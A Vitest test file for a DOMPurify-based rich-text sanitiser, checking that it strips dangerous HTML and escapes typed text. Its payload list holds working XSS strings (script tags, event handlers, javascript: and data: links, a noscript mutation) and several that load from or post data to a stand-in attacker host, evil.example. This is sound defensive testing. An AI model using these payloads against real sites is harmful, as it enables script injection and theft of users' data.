// @vitest-environment jsdom
// DOMPurify needs a faithful HTML parser: happy-dom drops and keeps the wrong nodes, so this file runs on jsdom.
import { describe, expect, it } from 'vitest'
import { sanitizeRichText, textToHtml } from './richText'

// Payloads from the usual XSS cheat sheets, each with what must never survive in the output.
const payloads: ReadonlyArray<[name: string, html: string, banned: RegExp[]]> = [
  ['script tag', '<p>hi</p><script>alert(1)</script>', [/<script/i, /alert/]],
  ['script with odd case and attributes', '<ScRiPt src="https://evil.example/x.js"></sCrIpT>', [/script/i, /evil/]],
  ['img onerror', '<img src=x onerror="alert(1)">', [/onerror/i, /alert/]],
  ['svg onload', '<svg onload="alert(1)"><circle r="3"/></svg>', [/<svg/i, /onload/i]],
  [
    'event handler on a paragraph',
    '<p onclick="steal()" onmouseover="steal()">点我</p>',
    [/onclick/i, /onmouseover/i, /steal/],
  ],
  ['javascript: link', '<a href="javascript:alert(1)">x</a>', [/javascript:/i]],
  ['javascript: link with entities and spaces', '<a href=" &#106;avascript:alert(1)">x</a>', [/avascript/i, /alert/]],
  ['javascript: link with a tab inside', '<a href="java\tscript:alert(1)">x</a>', [/script:/i]],
  ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', [/data:/i]],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', [/vbscript/i]],
  ['remote iframe', '<iframe src="https://evil.example/frame"></iframe>', [/<iframe/i, /evil/]],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', [/iframe/i, /alert/]],
  [
    'object and embed',
    '<object data="https://evil.example/a.swf"></object><embed src="https://evil.example/b">',
    [/<object/i, /<embed/i, /evil/],
  ],
  [
    'form posting elsewhere',
    '<form action="https://evil.example/steal"><input name="p"><button>go</button></form>',
    [/<form/i, /<input/i, /<button/i, /evil/],
  ],
  [
    'style tag and inline style',
    '<style>body{display:none}</style><p style="background:url(https://evil.example/t)">x</p>',
    [/<style/i, /style=/i, /evil/],
  ],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', [/<meta/i, /evil/]],
  ['base href', '<base href="https://evil.example/">', [/<base/i, /evil/]],
  ['remote picture', '<img src="https://evil.example/track.png" alt="图">', [/evil/]],
  ['protocol-relative picture', '<img src="//evil.example/track.png">', [/evil/]],
  ['srcset to elsewhere', '<img src="/static/logo.png" srcset="https://evil.example/a.png 2x">', [/srcset/i, /evil/]],
  ['remote audio', '<audio src="https://evil.example/a.mp3" autoplay></audio>', [/evil/]],
  ['math with a link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', [/javascript/i, /<math/i]],
  [
    'mutation through noscript',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    [/onerror/i, /alert\(1\)>/],
  ],
  ['template content', '<template><script>alert(1)</script></template>', [/script/i]],
]

// Each case goes through one purifier that `instance()` builds on first use and then keeps, so its
// link and media hook is registered once and serves the whole run.
describe('the rich-text sanitiser', () => {
  it.each(payloads)('strips %s', (_name, html, banned) => {
    const out = sanitizeRichText(html)
    // The patterns run over the returned string, not a parsed tree, so a banned word fails the
    // case even as harmless text: `<p>hi</p><script>alert(1)</script>` must lose the script's
    // content as well as its tag.
    for (const b of banned) expect(out).not.toMatch(b)
  })

  it.each([
    [
      'headings, lists and emphasis',
      '<h2>标题</h2><ul><li><strong>一</strong></li><li><em>二</em></li></ul>',
      '<h2>标题</h2><ul><li><strong>一</strong></li><li><em>二</em></li></ul>',
    ],
    ['our own picture', '<img src="/static/logo.png" alt="标志">', '<img src="/static/logo.png" alt="标志">'],
    ['a phone link', '<a href="tel:12356">12356</a>', '<a href="tel:12356">12356</a>'],
    [
      'an outside link opens apart, without the opener',
      '<a href="https://example.org/a">a</a>',
      '<a href="https://example.org/a" target="_blank" rel="noopener noreferrer">a</a>',
    ],
  ])('keeps %s', (_name, html, expected) => {
    // The exact comparison also fixes attribute order. For the outside link the hook sets `target`
    // before `rel`; swapping those two calls would break this case though the link would behave
    // the same.
    expect(sanitizeRichText(html)).toBe(expected)
  })

  it('keeps the line breaks of a typed text, escaping what looks like markup only when it is not markup', () => {
    // The markup test needs a letter right after `<`, so `a < b` counts as plain text. Escaping
    // runs before the newline becomes `<br>`; in the other order the break itself would be shown
    // as text.
    expect(sanitizeRichText('第一行\n第二行 a < b', { keepLineBreaks: true })).toBe('第一行<br>第二行 a &lt; b')
    // `<p>` does match the markup test, so the option has no effect here and the final newline
    // stays a newline.
    expect(sanitizeRichText('<p>已是标记</p>\n', { keepLineBreaks: true })).toBe('<p>已是标记</p>\n')
  })

  it.each([null, undefined, '', '   '])('gives nothing for %j', (v) => {
    // Null and undefined return before `String()` could turn them into the words "null" and
    // "undefined"; the blank string is caught by the trim check.
    expect(sanitizeRichText(v)).toBe('')
  })
})

describe('typed text', () => {
  /** What a reader sees of some HTML, and whether anything in it could run. */
  function render(html: string) {
    // a template parses without loading or running anything
    const tpl = document.createElement('template')
    tpl.innerHTML = html
    // Parsed nodes sit in the template's `content` fragment, not among its children. Searching
    // `tpl` itself would find no elements, and the checks for tags and active nodes would pass on
    // anything.
    const box = tpl.content
    const active = [...box.querySelectorAll('*')].filter(
      (el) =>
        ['SCRIPT', 'IFRAME', 'OBJECT', 'EMBED', 'STYLE'].includes(el.tagName) ||
        [...el.attributes].some((a) => /^on/i.test(a.name) || /^\s*javascript:/i.test(a.value)),
    )
    // `textContent` decodes entities, so `&lt;` reads back as `<`. A `<br>` adds nothing to it,
    // which is why breaks are checked through `tags`.
    return {
      text: box.textContent,
      tags: [...box.querySelectorAll('*')].map((e) => e.tagName.toLowerCase()),
      active: active.length,
    }
  }

  it.each([
    ['<img src=x onerror=alert(1)>', '<img src=x onerror=alert(1)>'],
    ['<script>alert(1)</script>好', '<script>alert(1)</script>好'],
    ['a & b < c', 'a & b < c'],
    ['"引号" \'单引号\'', '"引号" \'单引号\''],
  ])('shows typed text %s as text', (typed, shown) => {
    const r = render(sanitizeRichText(textToHtml(typed)))
    // An empty `tags` is stricter than `active: 0`: even a harmless element would mean that typed
    // characters had been parsed as markup.
    expect(r).toEqual({ text: shown, tags: [], active: 0 })
  })

  it('keeps line ends as breaks', () => {
    // `\r\n` comes first in the pattern's alternatives, so that pair gives one break; with `\r`
    // tried first it would give two.
    expect(textToHtml('一\n二\r\n三\r四')).toBe('一<br>二<br>三<br>四')
    // A blank line is two line ends in a row, and both breaks must also survive the sanitiser.
    expect(render(sanitizeRichText(textToHtml('一\n\n二'))).tags).toEqual(['br', 'br'])
  })
})
